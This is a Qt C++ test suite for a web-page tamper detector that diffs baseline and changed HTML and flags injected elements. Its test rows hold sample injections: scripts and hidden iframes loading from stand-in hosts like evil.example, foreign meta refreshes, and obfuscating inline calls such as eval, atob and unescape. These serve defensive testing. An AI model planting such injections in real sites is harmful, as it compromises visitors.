/*
 * Checks the page-change code end to end with made-up HTML pages. Builders turn an injected
 * fragment into a news page, a long page or a minified one, and most tests compare that page with
 * the same page built from a baseline fragment, then check the suspicious elements, line numbers,
 * byte counts or diff text that come back. Results are flattened to short strings, so a table row
 * can state its expectation as plain text. Further tests read the same bytes whole and in small
 * slices and demand equal results, or follow the evidence object through a sequence of recorded
 * changes and accepted baselines.
 */
#include "change/HtmlSlices.h"
#include "change/IgnoredLines.h"
#include "change/LineDiff.h"
#include "change/PageChangeAnalysis.h"
#include "change/PageLines.h"
#include "change/SuspiciousChangeFinder.h"
#include "change/TamperEvidence.h"
#include "change/TamperFacts.h"
#include "fetch/Page.h"

#include <QStringEncoder>
#include <QtTest>

using namespace Qt::StringLiterals;

namespace {

const QUrl kSite(QStringLiteral("http://www.example.com/news/index.html"));
const QByteArray kUtf8("text/html; charset=utf-8");

// A news page of thirteen lines; `injected` goes on line 10 and the news item
// is line 9.
QString newsPage(const QString& injected,
                 const QString& news = QStringLiteral("今日新闻：天气晴。"),
                 const QString& charset = QStringLiteral("utf-8"))
{
    return QStringLiteral("<!DOCTYPE html>\n"
                          "<html>\n"
                          "<head>\n"
                          "<meta charset=\"%1\">\n"
                          "<title>示例新闻网</title>\n"
                          "<script src=\"/js/site.js\"></script>\n"
                          "</head>\n"
                          "<body>\n"
                          "<p>%2</p>\n"
                          "%3\n"
                          "<p>联系我们</p>\n"
                          "</body>\n"
                          "</html>\n")
        .arg(charset, news, injected);
}

// Names the charset in the content type, so the encoding does not depend on a meta tag; many of
// the small test pages have none.
Page utf8Page(const QString& text)
{
    return Page::fromBody(text.toUtf8(), kUtf8);
}

QByteArray gbk(const QString& text)
{
    // GBK is not in QStringConverter's own Encoding list, so it is asked for by name and depends
    // on the codecs the Qt build offers.
    QStringEncoder encoder("GBK");
    // encode() returns a lazy object and the conversion runs when it is assigned to a QByteArray.
    // The explicit type therefore has to stay: with `auto`, hasError() below would be asked before
    // anything was encoded.
    QByteArray bytes = encoder.encode(text);
    Q_ASSERT(!encoder.hasError());
    return bytes;
}

// "iframe@10 evil.example width=0": tag, line, foreign host, how hidden, calls.
QStringList described(const QList<SuspiciousChange>& changes)
{
    // Optional parts are left out rather than printed empty. A hidden frame of the site itself
    // gives "iframe@10 width=1" with no host, and a script with two calls gives "script@10
    // unescape,document.write". Two changes that differ only in, say, the path of the address get
    // the same text, so tests that care about more compare the objects too.
    QStringList out;
    for (const SuspiciousChange& change : changes) {
        QStringList parts{change.tag + QLatin1Char('@') + QString::number(change.line)};
        if (change.isForeign())
            parts.append(change.foreignAddress.host());
        if (change.isHidden())
            parts.append(change.hiddenBy);
        if (!change.scriptCalls.isEmpty())
            parts.append(change.scriptCalls.join(QLatin1Char(',')));
        out.append(parts.join(QLatin1Char(' ')));
    }
    return out;
}

// A minified page: one line of about 1.7 KB, 30 news items of four tags each.
// `injected` goes after the 17th item.
QString minifiedPage(const QString& injected)
{
    // The page has no line break unless `injected` brings one, so its length is what makes the
    // line splitter cut it. arg(i) is applied to each item before `injected` is appended, so
    // percent signs in the injection stay as they are.
    QString page = QStringLiteral("<html><head><title>t</title></head><body>");
    for (int i = 1; i <= 30; ++i) {
        page += QStringLiteral("<div class=\"item\"><a href=\"/n/%1.html\">新闻标题 %1</a></div>")
                    .arg(i);
        if (i == 17)
            page += injected;
    }
    return page + QStringLiteral("</body></html>");
}

QString lines(int from, int to)
{
    // Each number ends with a line break, the last one too: lines(1, 3) is "1\n2\n3\n". If `from`
    // is greater than `to` the result is empty.
    QString text;
    for (int i = from; i <= to; ++i)
        text += QString::number(i) + QLatin1Char('\n');
    return text;
}

// Slice sizes that cut a page at nearly every tag, at some, and at few.
const qsizetype kSliceSizes[] = {1, 24, 200};

QList<SuspiciousChange> foundInSlices(const QByteArray& before, const QByteArray& after,
                                      qsizetype sliceBytes)
{
    using Finder = SuspiciousChangeFinder;
    // Both pages are cut with the same slice size, while the line table is built from the whole of
    // `after`, so reported line numbers refer to the full page and not to a slice. The temporary
    // slices live until the return expression is finished, which covers the call to compare().
    return Finder::compare(Finder::read(HtmlSlices(before, sliceBytes, 0), kSite),
                           Finder::read(HtmlSlices(after, sliceBytes, 0), kSite), PageLines(after),
                           kSite);
}

// A page of many lines whose parts run across lines, with `injected` after
// the news list.
QString longPage(const QString& injected)
{
    QString page =
        QStringLiteral("<!DOCTYPE html>\n<html lang=\"zh\">\n<head>\n<title>新闻</title>\n"
                       "</head>\n<body class=\"home\">\n<div class=\"main\">\n<ul>\n");
    for (int i = 1; i <= 12; ++i)
        page +=
            QStringLiteral("<li><a href=\"/n/%1.html\">新闻 %1</a>\n<span>5月%1日</span></li>\n")
                .arg(i);
    return page + QStringLiteral("</ul>\n") + injected +
           QStringLiteral("\n</div>\n<p>联系我们</p>\n</body>\n</html>\n");
}
} // namespace

// QtTest runs the private slots as tests and calls a slot named x_data() first to fill the table
// for x(). The slot minifiedPage() hides the free function of that name inside the class, which is
// why calls to the function are written with a leading "::".
class TestPageChange : public QObject
{
    Q_OBJECT

private slots:
    // Elements that came in with the changed page, judged against the site
    // www.example.com; every injection is on line 10 of a UTF-8 news page.
    void suspicious_data()
    {
        // The column order is binding: each row streams its values in this order, and
        // slicedAsWhole_data() adds rows of its own to the same table.
        QTest::addColumn<QString>("baselineInjection");
        QTest::addColumn<QString>("injection");
        QTest::addColumn<QStringList>("expected");

        const QString none;
        // Takes the baseline fragment last, since few rows need one, but streams it first to match
        // the columns.
        const auto row = [&](const char* name, const QString& injection,
                             const QStringList& expected,
                             const QString& baselineInjection = QString()) {
            QTest::newRow(name) << baselineInjection << injection << expected;
        };
        row("external script", QStringLiteral("<script src=\"http://evil.example/x.js\"></script>"),
            {QStringLiteral("script@10 evil.example")});
        row("protocol-relative script",
            QStringLiteral("<script src=\"//evil.example/x.js\"></script>"),
            {QStringLiteral("script@10 evil.example")});
        // The host ends in "example.com" without a dot in front of it, so a bare comparison of
        // endings would take it for a subdomain of the site.
        row("host that merely ends like the site's",
            QStringLiteral("<script src=\"https://evilexample.com/x.js\"></script>"),
            {QStringLiteral("script@10 evilexample.com")});
        // The opposite trap: the site's name stands at the front, but the host belongs to
        // evil.example. The upper-case tag also has to be reported in lower case.
        row("host that begins like the site's",
            QStringLiteral("<SCRIPT SRC=\"http://example.com.evil.example/x.js\"></SCRIPT>"),
            {QStringLiteral("script@10 example.com.evil.example")});
        // One zero dimension is enough to count as hidden, even though the height is 90. The
        // attribute is reported as "width=0", with an equals sign; sizes from a style are reported
        // with a colon.
        row("iframe width 0",
            QStringLiteral(
                "<iframe src=\"http://evil.example/\" width=\"0\" height=\"90\"></iframe>"),
            {QStringLiteral("iframe@10 evil.example width=0")});
        row("iframe height 1px",
            QStringLiteral(
                "<iframe src=\"http://evil.example/\" width=\"300\" height=\"1px\"></iframe>"),
            {QStringLiteral("iframe@10 evil.example height=1px")});
        // Case and the blanks around the colon must not matter, and the reason is reported in the
        // normal form "display:none". The harmless border declaration before it checks that the
        // style is split into declarations.
        row("iframe display none",
            QStringLiteral("<iframe src=\"http://evil.example/\" style=\"border:0; Display : "
                           "NONE\"></iframe>"),
            {QStringLiteral("iframe@10 evil.example display:none")});
        // The "!important" is dropped from the reported reason, so it must not get in the way of
        // recognising the value either.
        row("iframe visibility hidden",
            QStringLiteral("<iframe src=\"http://evil.example/\" style=\"visibility:hidden "
                           "!important\"></iframe>"),
            {QStringLiteral("iframe@10 evil.example visibility:hidden")});
        row("iframe style width 0",
            QStringLiteral(
                "<iframe src=\"http://evil.example/\" style=\"width:0px;height:200px\"></iframe>"),
            {QStringLiteral("iframe@10 evil.example width:0px")});
        // A frame of the site is reported because it is hidden, not because of its address, so no
        // host is printed. Width and height are both 1, yet a single reason is expected, the
        // width.
        row("hidden iframe of the site itself",
            QStringLiteral("<iframe src=\"/count.html\" width=\"1\" height=\"1\"></iframe>"),
            {QStringLiteral("iframe@10 width=1")});
        // A foreign frame counts even in plain sight; the text then has a host and no reason for
        // hiding.
        row("visible foreign iframe",
            QStringLiteral("<iframe src=\"http://evil.example/\"></iframe>"),
            {QStringLiteral("iframe@10 evil.example")});
        row("object", QStringLiteral("<object data=\"http://evil.example/a.swf\"></object>"),
            {QStringLiteral("object@10 evil.example")});
        row("embed", QStringLiteral("<embed src=\"//evil.example/a.swf\">"),
            {QStringLiteral("embed@10 evil.example")});
        // rel holds a list of words compared without regard to case, so "Stylesheet" has to be
        // found as the second word. The canonical link further down is the counterpart that must
        // stay quiet.
        row("stylesheet",
            QStringLiteral(
                "<link rel=\"alternate Stylesheet\" href=\"http://evil.example/a.css\">"),
            {QStringLiteral("link@10 evil.example")});
        // The target has to be dug out of the content value: after the delay and the semicolon,
        // with "URL" in upper case and the address in single quotes.
        row("meta refresh",
            QStringLiteral(
                "<meta http-equiv=\"Refresh\" content=\"0; URL='http://evil.example/'\">"),
            {QStringLiteral("meta@10 evil.example")});
        row("eval", QStringLiteral("<script>eval(\"a\"+\"lert(1)\")</script>"),
            {QStringLiteral("script@10 eval")});
        row("unescape", QStringLiteral("<script>var s = unescape('%3Ciframe%3E');</script>"),
            {QStringLiteral("script@10 unescape")});
        // The iframe in the string is script text, not an element, so the script is the one entry
        // expected.
        row("document.write", QStringLiteral("<script>document.write('<iframe src=x>');</script>"),
            {QStringLiteral("script@10 document.write")});
        row("String.fromCharCode",
            QStringLiteral("<script>var s = String.fromCharCode(60, 105);</script>"),
            {QStringLiteral("script@10 String.fromCharCode")});
        row("atob", QStringLiteral("<script>var s = atob('PGlmcmFtZT4=');</script>"),
            {QStringLiteral("script@10 atob")});
        row("location =",
            QStringLiteral("<script>window.location = 'http://evil.example/';</script>"),
            {QStringLiteral("script@10 location=")});
        // Assigning to location.href is reported under the same name as assigning to location
        // itself.
        row("location.href =",
            QStringLiteral("<script>top.location.href='http://evil.example/'</script>"),
            {QStringLiteral("script@10 location=")});
        // The calls do not follow the order in the source: document.write comes first in the
        // script but second in the expected text. A change to the order in which calls are looked
        // for would show up here.
        row("several calls", QStringLiteral("<script>document.write(unescape('%3C'))</script>"),
            {QStringLiteral("script@10 unescape,document.write")});
        row("two injections, in page order",
            QStringLiteral(
                "<script>eval(x)</script><iframe src=\"//evil.example/\" height=0></iframe>"),
            {QStringLiteral("script@10 eval"), QStringLiteral("iframe@10 evil.example height=0")});
        row("a second copy of an element the baseline has",
            QStringLiteral("<script src=\"http://evil.example/x.js\"></script>\n"
                           "<script src=\"http://evil.example/x.js\"></script>"),
            {QStringLiteral("script@11 evil.example")},
            QStringLiteral("<script src=\"http://evil.example/x.js\"></script>"));

        // Nothing suspicious.
        row("script of the site",
            QStringLiteral("<script src=\"http://www.example.com/js/a.js\"></script>"), {});
        row("script of the site without www",
            QStringLiteral("<script src=\"https://example.com/js/a.js\"></script>"), {});
        row("script of a subdomain",
            QStringLiteral("<script src=\"http://static.example.com/js/a.js\"></script>"), {});
        row("relative script", QStringLiteral("<script src=\"../js/a.js\"></script>"), {});
        // "location == x" is a comparison and must not be mistaken for the assignment reported as
        // "location=".
        row("plain inline script",
            QStringLiteral("<script>var visits = 1; if (location == x) go();</script>"), {});
        row("sized iframe of the site",
            QStringLiteral("<iframe src=\"/map.html\" width=\"300\"></iframe>"), {});
        // A refresh with a delay but no address reloads the page, so there is no foreign target to
        // report.
        row("refresh of the page itself",
            QStringLiteral("<meta http-equiv=\"refresh\" content=\"30\">"), {});
        row("foreign link that is no stylesheet",
            QStringLiteral("<link rel=\"canonical\" href=\"http://other.example/\">"), {});
        row("foreign script the baseline had",
            QStringLiteral("<script src=\"http://stats.example.net/s.js\"></script><p>新段落</p>"),
            {}, QStringLiteral("<script src=\"http://stats.example.net/s.js\"></script>"));
        row("script in the page's text, not in a tag",
            QStringLiteral("<p>&lt;script src=\"http://evil.example/x.js\"&gt;&lt;/script&gt;</p>"),
            {});
    }

    void suspicious()
    {
        QFETCH(QString, baselineInjection);
        QFETCH(QString, injection);
        QFETCH(QStringList, expected);

        const PageChangeAnalysis analysis = PageChangeAnalysis::analyse(
            utf8Page(newsPage(baselineInjection)), utf8Page(newsPage(injection)), kSite);
        QCOMPARE(described(analysis.suspiciousChanges()), expected);
    }

    // A large page is read a slice at a time; what the finder makes of it
    // must not depend on where the slices end. Every injection of the table
    // above, and injections that run across many lines and slices, read
    // whole and in slices of several sizes.
    void slicedAsWhole_data()
    {
        suspicious_data();
        const auto row = [](const char* name, const QString& injection,
                            const QString& baselineInjection = QString()) {
            // The empty list merely fills the inherited third column; the expectation for these
            // rows is the result of the whole read.
            QTest::newRow(name) << baselineInjection << injection << QStringList();
        };
        QString links;
        for (int i = 1; i <= 12; ++i)
            links += QStringLiteral("<a href=\"http://spam%1.example/\">推广 %1</a>\n").arg(i);
        row("hidden block of many lines", QStringLiteral("<div style=\"display:none\">\n<p>\n") +
                                              links + QStringLiteral("</p>\n</div>"));
        row("a burst of links in sight",
            QStringLiteral("<div>\n") + links + QStringLiteral("</div>"));
        // The rule that hides the block comes after it, so the links look visible until the end of
        // the page has been read. Judging each slice by itself would miss them.
        row("hidden by a style sheet at the end",
            QStringLiteral("<div class=\"x\">\n") + links +
                QStringLiteral("</div>\n<style>\n.x { display: none }\n</style>"));
        row("hidden by a style sheet inside noscript",
            QStringLiteral("<div class=\"y\">\n") + links +
                QStringLiteral(
                    "</div>\n<noscript>\n<style>.y { visibility: hidden }</style>\n</noscript>"));
        // The script holds a bare "<", a link inside a string and an end tag split into two
        // strings. None of these ends the script or starts an element, also when a slice begins in
        // the middle of it.
        row("script of many lines with markup inside",
            QStringLiteral(
                "<script>\nif (a < b) {\n  document.write('<a href=\"http://evil.example/\">');\n"
                "  var s = \"</scr\" + \"ipt>\";\n}\n</script>"));
        // The first script is commented out and does not exist as an element; the second one does.
        // A slice that starts inside the comment must not bring the first one to life.
        row("comment with markup inside",
            QStringLiteral("<!--\n<script src=\"http://evil.example/x.js\"></script>\n-->\n"
                           "<script src=\"http://evil.example/y.js\"></script>"));
        // The title value contains ">", a tag and a line break, none of which closes the link's
        // tag. The address and the hiding style come after them and have to be attached to the
        // same element.
        row("attribute values with brackets and line breaks",
            QStringLiteral("<a title=\"a > b\n<i>c</i>\" href=\"http://evil.example/\"\n"
                           "style=\"display:none\">x</a>"));
        // In HTML a textarea holds plain text, so the link in it is no element. A title inside
        // svg, unlike the one in the head, can hold elements, so what the same characters mean
        // depends on the tags around them.
        row("text areas and titles with tags",
            QStringLiteral("<textarea>\n<a href=\"http://evil.example/\">x</a>\n</textarea>\n"
                           "<svg><title><a href=\"http://evil.example/t\">t</a></title></svg>"));
        // HTML allows the end tags of p and li to be left out, so elements are still open when the
        // links begin, and the closing div ends them together with the block. The block is hidden
        // by being moved off the screen.
        row("unclosed paragraphs and items",
            QStringLiteral("<div style=\"position:absolute;left:-9999px\">\n<p>a\n<p>b\n") + links +
                QStringLiteral("<ul><li>x\n<li><a href=\"http://evil.example/li\">y</a>\n</div>"));
        row("a table of links", QStringLiteral("<table style=\"display:none\">\n<tr><td>\n") +
                                    links + QStringLiteral("</td></tr>\n</table>"));
        // The end tag "</SCRIPT >" has a blank before the bracket and still ends the script, while
        // "<b>" in the string is no element.
        row("tags in upper case",
            QStringLiteral("<DIV STYLE=\"DISPLAY:NONE\">\n<SCRIPT>\nvar a = '<b>';\n</SCRIPT >\n") +
                links + QStringLiteral("</DIV>"));
        // Half of the text is not half of the links: the twelve links are 498 characters long, and
        // the first 249 hold six links of 41 characters and the start of a seventh, "<a ". The
        // baseline thus also contains a broken tag.
        row("only some links new", links, links.left(links.size() / 2));
    }

    void slicedAsWhole()
    {
        QFETCH(QString, baselineInjection);
        QFETCH(QString, injection);
        for (const bool minified : {false, true}) {
            QByteArray before = longPage(baselineInjection).toUtf8();
            QByteArray after = longPage(injection).toUtf8();
            if (minified) {
                before = ::minifiedPage(baselineInjection).toUtf8();
                after = ::minifiedPage(injection).toUtf8();
            }
            // A slice larger than the page serves as the reference. In each row the baseline
            // fragment is empty or the beginning of the injection, so `before` is never longer
            // than `after` and fits into one slice as well.
            const QList<SuspiciousChange> whole = foundInSlices(before, after, after.size() + 1);
            for (const qsizetype sliceBytes : kSliceSizes) {
                // Makes sure that the page really is cut at this size; otherwise the comparison
                // below would set the whole read against itself and prove nothing.
                QVERIFY(!HtmlSlices(after, sliceBytes, 0).whole());
                const QList<SuspiciousChange> sliced = foundInSlices(before, after, sliceBytes);
                // The warning names the slice size and the page, which the row name does not tell.
                // The short texts are compared first because a failure there is easy to read; the
                // objects follow for differences the texts do not show, such as another path on
                // the same host.
                if (sliced != whole) {
                    qWarning("slices of %lld bytes, %s page", qlonglong(sliceBytes),
                             minified ? "minified" : "long");
                    QCOMPARE(described(sliced), described(whole));
                    QCOMPARE(sliced, whole);
                }
            }
        }
    }

    // The parts an ignore rule chooses are the same read in slices: a part
    // that runs across slices is cut out whole.
    void slicedPartsAsWhole_data()
    {
        QTest::addColumn<QString>("selector");
        QTest::addColumn<QString>("injection");
        QString links;
        for (int i = 1; i <= 6; ++i)
            links += QStringLiteral("<a class=\"ad\" href=\"http://ad%1.example/\">广告 %1</a>\n")
                         .arg(i);
        // The ad links sit two levels deep and the block is followed by ordinary text, so a part
        // that is cut off too early or runs on too long changes which lines are ignored.
        const QString block = QStringLiteral("<div id=\"ad\">\n<p>\n") + links +
                              QStringLiteral("</p>\n</div>\n<p>正文</p>");
        QTest::newRow("a block by id") << "div#ad" << block;
        QTest::newRow("links inside a block") << "#ad a" << block;
        QTest::newRow("list items by class") << "ul li" << block;
        QTest::newRow("the whole body") << "body" << block;
        // No end tag for the div or its paragraphs: where the part ends follows from the markup
        // after it, which may lie several slices further on.
        QTest::newRow("an unclosed block")
            << "div.x" << QStringLiteral("<div class=\"x\">\n<p>a\n<p>b\n") + links;
        // The first "<span>" is script text and must not be chosen; the real one begins on the
        // same line and runs over the next two. In the long page the selector also meets the spans
        // of the list items.
        QTest::newRow("a part inside a script's line")
            << "span"
            << QStringLiteral("<script>var a='<span>';</script>"
                              "<span>\n1\n</span>");
    }

    void slicedPartsAsWhole()
    {
        QFETCH(QString, selector);
        QFETCH(QString, injection);
        // A rule on a part of the page and a rule on lines are applied together, so the check also
        // covers which of the two is credited with a line.
        const QList<IgnoreRule> rules{IgnoreRule::part(selector),
                                      IgnoreRule::lines(QStringLiteral("联系"), false)};
        for (const bool minified : {false, true}) {
            const QByteArray page =
                (minified ? ::minifiedPage(injection) : longPage(injection)).toUtf8();
            const PageLines lines(page);
            const HtmlSlices whole(page);
            const IgnoredLines expected = IgnoredLines::apply(lines, rules, &whole);
            // If nothing were ignored, equal results would say little. The minified page is let
            // off because it has neither a list nor the contact line, so a selector such as "ul
            // li" finds nothing in it.
            QVERIFY(minified || expected.ignoresAny());
            for (const qsizetype sliceBytes : kSliceSizes) {
                const HtmlSlices sliced(page, sliceBytes, 0);
                QVERIFY(!sliced.whole());
                const IgnoredLines got = IgnoredLines::apply(lines, rules, &sliced);
                // Compares the rule behind each line, not just the text that is left: two results
                // could leave the same text and still blame different rules.
                for (qsizetype i = 0; i < lines.count(); ++i)
                    QCOMPARE(got.ruleAt(i), expected.ruleAt(i));
                QCOMPARE(got.compared(), expected.compared());
            }
        }
    }

    void descriptions_data()
    {
        QTest::addColumn<QString>("injection");
        QTest::addColumn<QString>("description");

        // The address in the page has no scheme; the description shows it completed with that of
        // the site.
        QTest::newRow("script") << QStringLiteral("<script src=\"//evil.example/x.js\"></script>")
                                << QStringLiteral("新增外部脚本：http://evil.example/x.js");
        QTest::newRow("hidden foreign frame")
            << QStringLiteral("<iframe src=\"http://evil.example/\" width=\"0\"></iframe>")
            << QStringLiteral("新增隐藏的外部框架（width=0）：http://evil.example/");
        // For a frame of the site the reason for hiding is given but no address, in contrast to
        // the foreign frame above.
        QTest::newRow("hidden frame of the site")
            << QStringLiteral("<iframe src=\"/c.html\" style=\"display:none\"></iframe>")
            << QStringLiteral("新增隐藏框架（display:none）");
        // The calls are joined with the Chinese enumeration comma here, not with the plain comma
        // that described() uses.
        QTest::newRow("inline script") << QStringLiteral("<script>eval(atob('YQ=='))</script>")
                                       << QStringLiteral("新增可疑内联脚本（eval、atob）");
        QTest::newRow("refresh")
            << QStringLiteral(
                   "<meta http-equiv=\"refresh\" content=\"0;url=http://evil.example/\">")
            << QStringLiteral("新增跳转到外部网站：http://evil.example/");
    }

    void descriptions()
    {
        QFETCH(QString, injection);
        QFETCH(QString, description);

        const PageChangeAnalysis analysis = PageChangeAnalysis::analyse(
            utf8Page(newsPage({})), utf8Page(newsPage(injection)), kSite);
        // Has to come before first(), which must not be called on an empty list; a failed QCOMPARE
        // leaves the function.
        QCOMPARE(analysis.suspiciousChanges().size(), 1);
        QCOMPARE(analysis.suspiciousChanges().first().description(), description);
    }

    // Frames exist only in a frameset page.
    void frameset()
    {
        const QString before = u"<html><frameset cols=\"100%,*\">\n<frame src=\"/main.html\">\n"_s;
        const QString after = before + u"<frame src=\"http://evil.example/\">\n"_s;
        const PageChangeAnalysis analysis =
            PageChangeAnalysis::analyse(utf8Page(before + u"</frameset></html>"_s),
                                        utf8Page(after + u"</frameset></html>"_s), kSite);
        QCOMPARE(described(analysis.suspiciousChanges()), QStringList{u"frame@3 evil.example"_s});
    }

    // An edited news item: the changed line shows in the diff, nothing is suspicious.
    void editedNews()
    {
        const Page baseline = utf8Page(newsPage({}));
        const Page changed = utf8Page(newsPage({}, QStringLiteral("今日新闻：明天有雨。")));
        const PageChangeAnalysis analysis = PageChangeAnalysis::analyse(baseline, changed, kSite);
        QVERIFY(analysis.suspiciousChanges().isEmpty());
        QCOMPARE(analysis.linesAdded(), 1);
        QCOMPARE(analysis.linesRemoved(), 1);
        QCOMPARE(analysis.bytesBefore(), baseline.bytes().size());
        QCOMPARE(analysis.bytesAfter(), changed.bytes().size());
        // unified() returns bytes, so the literal is compared as UTF-8. The removed line must be
        // followed directly by the added one.
        QVERIFY(analysis.diff().unified().contains(
            "-<p>今日新闻：天气晴。</p>\n+<p>今日新闻：明天有雨。</p>\n"));
    }

    // A minified page is cut before each tag: the injection shows as its own
    // lines and its line number points at them.
    void minifiedPage()
    {
        const QString iframe = QStringLiteral(
            "<iframe src=\"http://evil.example/\" width=\"0\" height=\"0\"></iframe>");
        const PageChangeAnalysis analysis = PageChangeAnalysis::analyse(
            utf8Page(::minifiedPage({})), utf8Page(::minifiedPage(iframe)), kSite);

        // 6 lines before the items, 4 for each item.
        const int line = 6 + 17 * 4 + 1;
        QCOMPARE(described(analysis.suspiciousChanges()),
                 QStringList{QStringLiteral("iframe@%1 evil.example width=0").arg(line)});
        QCOMPARE(analysis.linesAdded(), 2);
        QCOMPARE(analysis.linesRemoved(), 0);
        const QList<LineDiff::Hunk>& hunks = analysis.diff().hunks();
        QCOMPARE(hunks.size(), 1);
        QStringList added;
        for (const LineDiff::Line& diffLine : hunks.first().lines) {
            if (diffLine.kind == LineDiff::Line::Kind::Added)
                added.append(QString::number(diffLine.newLine) + QLatin1Char(' ') + diffLine.text);
        }
        QCOMPARE(added, (QStringList{QStringLiteral("%1 <iframe src=\"http://evil.example/\" "
                                                    "width=\"0\" height=\"0\">")
                                         .arg(line),
                                     QStringLiteral("%1 </iframe>").arg(line + 1)}));
        QCOMPARE(hunks.first().header(), QStringLiteral("@@ -%1,6 +%1,8 @@").arg(line - 3));
    }

    // A GBK page: read in GBK, its elements found on the right lines although
    // the parser reads UTF-8, where a Chinese character takes three bytes, not two.
    void gbkPage_data()
    {
        QTest::addColumn<QByteArray>("contentType");
        QTest::newRow("charset in the header") << QByteArray("text/html; charset=gbk");
        QTest::newRow("charset in the page only") << QByteArray("text/html");
    }

    void gbkPage()
    {
        QFETCH(QByteArray, contentType);
        // The Chinese paragraph stands before the script on the same line, and the script's
        // address has Chinese characters too, so both the position and the address depend on the
        // page being decoded properly.
        const QString injection = QStringLiteral(
            "<p>中文的段落</p><script src=\"http://evil.example/木马.js\"></script>");
        // The meta tag says gbk in both rows; in the row whose header gives no charset it is the
        // one place that names the encoding.
        const QByteArray before =
            gbk(newsPage({}, QStringLiteral("今日新闻"), QStringLiteral("gbk")));
        const QByteArray after =
            gbk(newsPage(injection, QStringLiteral("今日新闻"), QStringLiteral("gbk")));
        const PageChangeAnalysis analysis = PageChangeAnalysis::analyse(
            Page::fromBody(before, contentType), Page::fromBody(after, contentType), kSite);

        QCOMPARE(described(analysis.suspiciousChanges()),
                 QStringList{QStringLiteral("script@10 evil.example")});
        QCOMPARE(analysis.suspiciousChanges().first().foreignAddress.path(),
                 QStringLiteral("/木马.js"));
        // Sizes are those of the GBK bytes as fetched, not of the UTF-8 text made from them.
        QCOMPARE(analysis.bytesBefore(), before.size());
        QCOMPARE(analysis.bytesAfter(), after.size());
        // The diff is UTF-8 even for a GBK page, so the expected line is converted before the
        // search.
        QVERIFY(analysis.diff().unified().contains((u"+"_s + injection + u"\n"_s).toUtf8()));
    }

    // The unified diff, three lines of context, both sides' numbers.
    void diff_data()
    {
        QTest::addColumn<QString>("before");
        QTest::addColumn<QString>("after");
        QTest::addColumn<QString>("unified");
        QTest::addColumn<int>("added");
        QTest::addColumn<int>("removed");

        QTest::newRow("two hunks")
            << lines(1, 15)
            << QString(lines(1, 15))
                   .replace(QStringLiteral("\n2\n"), QStringLiteral("\ntwo\n"))
                   .replace(QStringLiteral("\n13\n"), QStringLiteral("\n13\n13a\n"))
            << QStringLiteral("--- baseline.html\n+++ changed.html\n"
                              "@@ -1,5 +1,5 @@\n 1\n-2\n+two\n 3\n 4\n 5\n"
                              "@@ -11,5 +11,6 @@\n 11\n 12\n 13\n+13a\n 14\n 15\n")
            << 2 << 1;
        QTest::newRow("changes six lines apart share a hunk")
            << lines(1, 12) << QStringLiteral("2\n3\n4\n5\n6\n7\nX\n9\n10\n11\n12\n")
            << QStringLiteral(
                   "--- baseline.html\n+++ changed.html\n"
                   "@@ -1,11 +1,10 @@\n-1\n 2\n 3\n 4\n 5\n 6\n 7\n-8\n+X\n 9\n 10\n 11\n")
            << 1 << 2;
        QTest::newRow("changes seven lines apart do not")
            << lines(1, 12) << QStringLiteral("2\n3\n4\n5\n6\n7\n8\nX\n10\n11\n12\n")
            << QStringLiteral("--- baseline.html\n+++ changed.html\n"
                              "@@ -1,4 +1,3 @@\n-1\n 2\n 3\n 4\n"
                              "@@ -6,7 +5,7 @@\n 6\n 7\n 8\n-9\n+X\n 10\n 11\n 12\n")
            << 1 << 2;
        // An empty side is written as start 0 and count 0. The missing line break after "b" leaves
        // no mark in the output.
        QTest::newRow("into an empty page")
            << QString() << QStringLiteral("a\nb")
            << QStringLiteral("--- baseline.html\n+++ changed.html\n"
                              "@@ -0,0 +1,2 @@\n+a\n+b\n")
            << 2 << 0;
        // A count of one is left out of the header, hence "+1" and not "+1,1".
        QTest::newRow("last line removed") << QStringLiteral("a\nb\n") << QStringLiteral("a\n")
                                           << QStringLiteral("--- baseline.html\n+++ changed.html\n"
                                                             "@@ -1,2 +1 @@\n a\n-b\n")
                                           << 0 << 1;
        QTest::newRow("identical") << lines(1, 20) << lines(1, 20) << QString() << 0 << 0;
        // Neither the kind of line break nor a missing one at the end counts as a difference, and
        // without a difference there is not even a file header.
        QTest::newRow("line breaks alone differ")
            << QStringLiteral("a\r\nb\r\n") << QStringLiteral("a\nb") << QString() << 0 << 0;
    }

    void diff()
    {
        QFETCH(QString, before);
        QFETCH(QString, after);
        QFETCH(QString, unified);
        QFETCH(int, added);
        QFETCH(int, removed);

        const LineDiff diff =
            LineDiff::compute(PageLines(before.toUtf8()), PageLines(after.toUtf8()));
        QCOMPARE(QString::fromUtf8(diff.unified()), unified);
        QCOMPARE(diff.linesAdded(), added);
        QCOMPARE(diff.linesRemoved(), removed);
        QCOMPARE(diff.isEmpty(), unified.isEmpty());
    }

    // A changed line beside its counterpart marks what changed within it:
    // each mark is given as the text it covers.
    void diffMarksWithinLines_data()
    {
        QTest::addColumn<QString>("before");
        QTest::addColumn<QString>("after");
        QTest::addColumn<QStringList>("removedParts");
        QTest::addColumn<QStringList>("addedParts");
        QTest::newRow("a counter on a one-line page")
            << u"<html><body><p>访问量 1239</p></body></html>"_s
            << u"<html><body><p>访问量 1240</p></body></html>"_s << QStringList{u"39"_s}
            << QStringList{u"40"_s};
        // A pure insertion marks nothing on the removed side. The "<" after "</p>" is common to
        // both lines and could be matched one character later, which would shift the mark to "a
        // href=...</a><"; the expected mark starts at the tag itself.
        QTest::newRow("a link put into a one-line page")
            << u"<html><body><p>新闻</p></body></html>"_s
            << u"<html><body><p>新闻</p><a href=\"http://bet.example/\">博彩</a></body></html>"_s
            << QStringList{} << QStringList{u"<a href=\"http://bet.example/\">博彩</a>"_s};
        QTest::newRow("two places in a line")
            << u"<p>2024 年第 3 期 · 共 12 篇</p>"_s << u"<p>2025 年第 3 期 · 共 15 篇</p>"_s
            << QStringList{u"4"_s, u"2"_s} << QStringList{u"5"_s, u"5"_s};
        // The lines do share brackets and a slash, but marking nearly everything would help
        // nobody, so no marks are expected at all.
        QTest::newRow("nothing alike: no marks")
            << u"<p>abcdefgh</p>"_s << u"<div>ijklmnopqrstuvw</div>"_s << QStringList{}
            << QStringList{};
        // "one" becomes "one!", so the added side marks the exclamation mark and the removed side
        // nothing. Pairing the first added line with the wrong removed line would give other
        // marks. The change from 2 to 3 lies in the second pair, which the test does not read.
        QTest::newRow("second of two lines paired with its own")
            << u"<p>one</p>\n<p>two 2</p>\n"_s << u"<p>one!</p>\n<p>two 3</p>\n"_s << QStringList{}
            << QStringList{u"!"_s};
    }
    void diffMarksWithinLines()
    {
        QFETCH(QString, before);
        QFETCH(QString, after);
        QFETCH(QStringList, removedParts);
        QFETCH(QStringList, addedParts);
        const LineDiff diff =
